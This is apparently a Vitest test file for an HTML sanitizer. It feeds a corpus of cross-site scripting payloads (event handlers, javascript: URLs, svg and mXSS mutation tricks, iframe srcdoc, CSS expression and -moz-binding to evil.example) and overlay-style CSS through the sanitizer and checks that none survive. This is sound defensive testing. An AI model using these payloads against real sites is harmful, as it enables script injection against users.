// @vitest-environment jsdom
import { afterEach, describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'

/**
 * Mounts the HTML and pokes every element the way a user or the engine would. Payload code runs
 * in the document's own global, so it leaves its mark on the document element.
 */
function mountAndPoke(html: string): Element {
  const host = document.createElement('div')
  host.innerHTML = html
  document.body.appendChild(host)
  for (const el of host.querySelectorAll('*')) {
    for (const type of ['load', 'error', 'click', 'mouseover', 'focus', 'toggle', 'animationstart']) {
      el.dispatchEvent(new Event(type))
    }
  }
  return host
}

const hit = (tag: string) => `document.documentElement.setAttribute('data-xss','${tag}')`
const executed = () => document.documentElement.getAttribute('data-xss')

const corpus: Array<[string, string]> = [
  ['script tag', `<p>正文</p><script>${hit('script')}</script>`],
  ['script with odd casing', `<ScRiPt>${hit('script-case')}</ScRiPt>`],
  ['img onerror', `<img src="x" onerror="${hit('img')}">`],
  ['body onload', `<body onload="${hit('body')}"><p>a</p></body>`],
  ['div onmouseover', `<div onmouseover="${hit('div')}">悬停</div>`],
  ['details ontoggle', `<details open ontoggle="${hit('details')}">x</details>`],
  ['javascript: link', `<a href="javascript:${hit('link')}">点我</a>`],
  ['javascript: link with entities', `<a href="jav&#x09;ascript:${hit('link-ent')}">点我</a>`],
  ['svg onload', `<svg onload="${hit('svg')}"><circle r="4"/></svg>`],
  ['svg script', `<svg><script>${hit('svg-script')}</script></svg>`],
  ['svg animate href', `<svg><a><animate attributeName="href" values="javascript:${hit('svg-animate')}"/><text>x</text></a></svg>`],
  ['math mglyph mutation', `<math><mtext><table><mglyph><style><img src=x onerror="${hit('mxss')}">`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.${hit('srcdoc')}</script>"></iframe>`],
  ['iframe javascript src', `<iframe src="javascript:parent.${hit('iframe')}"></iframe>`],
  ['object data', `<object data="javascript:${hit('object')}"></object>`],
  ['form action', `<form action="javascript:${hit('form')}"><button>提交</button></form>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${hit('meta')}">`],
  ['noscript breakout', `<noscript><p title="</noscript><img src=x onerror=${hit('noscript')}>">`],
]

afterEach(() => {
  document.documentElement.removeAttribute('data-xss')
  document.body.innerHTML = ''
})

describe('sanitizeHtml', () => {
  it('runs the payloads when nothing cleans them (the probe works)', () => {
    mountAndPoke(`<img src="x" onerror="${hit('probe')}">`)
    expect(executed()).toBe('probe')
  })

  it.each(corpus)('%s: nothing runs and no handler or script address survives', (name, payload) => {
    const clean = sanitizeHtml(payload)
    const host = mountAndPoke(clean)
    expect(executed(), name).toBeNull()
    expect(host.querySelector('script, iframe, object, embed, form, meta, style'), name).toBeNull()
    for (const el of host.querySelectorAll('*')) {
      for (const attr of el.attributes) {
        expect(attr.name.startsWith('on'), `${name}: ${attr.name}`).toBe(false)
        expect(/^\s*(javascript|vbscript|data:text)/i.test(attr.value), `${name}: ${attr.name}=${attr.value}`).toBe(false)
      }
    }
  })

  it.each([
    ['expression()', 'width: expression(alert(1))'],
    ['escaped expression', 'width: \\65 xpression(alert(1))'],
    ['commented expression', 'width: ex/**/pression(alert(1))'],
    ['javascript url', "background: url('javascript:alert(1)')"],
    ['moz binding', '-moz-binding: url(http://evil.example/x.xml#x)'],
    ['behavior', 'behavior: url(x.htc)'],
  ])('drops a style attribute carrying %s', (_name, style) => {
    const clean = sanitizeHtml(`<p style="${style}">文本</p>`)
    expect(clean).toBe('<p>文本</p>')
  })

  /** The style the engine reads from the cleaned element. */
  const cleanedStyle = (style: string) => {
    const host = mountAndPoke(sanitizeHtml(`<div style="${style}">盖住整个应用</div>`))
    return (host.firstElementChild as HTMLElement).style
  }

  it.each([
    ['fixed over the whole app', 'position: fixed; inset: 0', ['position', 'inset', 'top', 'left']],
    ['absolute with offsets', 'position:absolute;top:0;left:0;width:100vw;height:100vh', ['position', 'top', 'left']],
    ['sticky', 'position: sticky; top: 0', ['position', 'top']],
    ['escaped property name', 'p\\6f sition: fixed; top: 0', ['position', 'top']],
    ['commented and upper case', '/* x; */POSITION : FIXED ;Z-INDEX: 9999', ['position', 'z-index']],
    ['stacking alone', 'z-index: 2147483647', ['z-index']],
    ['a transform that moves it', 'transform: translate(0, -400px) scale(20)', ['transform']],
    ['a prefixed transform', '-webkit-transform: translateY(-100vh)', ['-webkit-transform']],
    ['the separate transform properties', 'translate: 0 -100vh; scale: 30; rotate: 90deg', ['translate', 'scale', 'rotate']],
    ['a negative margin', 'margin: -300px 0 0 0; margin-left: -.5em', ['margin-top', 'margin-left']],
  ])('takes away placing declarations (%s) and keeps the rest of the style', (name, placing, properties) => {
    const style = cleanedStyle(`color: rgb(255, 0, 0); ${placing}; text-align: center`)
    for (const property of properties) expect(style.getPropertyValue(property), `${name}: ${property}`).toBe('')
    expect(style.color, `${name}: colour kept`).toBe('rgb(255, 0, 0)')
    expect(style.textAlign, `${name}: alignment kept`).toBe('center')
  })

  it.each([
    ['only placing declarations', 'position: fixed; z-index: 10', '<p>文本</p>'],
    ['ordinary spacing', 'margin: 8px auto; padding-left: 2em; text-indent: 2em', '<p style="margin: 8px auto; padding-left: 2em; text-indent: 2em">文本</p>'],
    ['a semicolon inside an address', 'background: url("https://cdn.example.com/a;b.png"); position: fixed', '<p style="background: url(&quot;https://cdn.example.com/a;b.png&quot;)">文本</p>'],
  ])('style with %s', (_name, style, expected) => {
    expect(sanitizeHtml(`<p style='${style}'>文本</p>`)).toBe(expected)
  })

  it('drops <style> blocks that would restyle the app', () => {
    expect(sanitizeHtml('<style>body{display:none}</style><p>a</p>')).toBe('<p>a</p>')
  })

  it('keeps the ordinary markup of an article', () => {
    const article =
      '<h2>标题</h2><p style="color: rgb(51, 51, 51); text-align: center;">段落<strong>加粗</strong></p>' +
      '<img src="https://cdn.example.com/a.png" alt="图"><a href="https://example.com/x">链接</a>' +
      '<ul><li>一</li></ul><table><tbody><tr><td>格</td></tr></tbody></table>'
    expect(sanitizeHtml(article)).toBe(article)
  })

  it.each([[null], [undefined], [42], [{}], ['']])('answers empty text for %j', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})
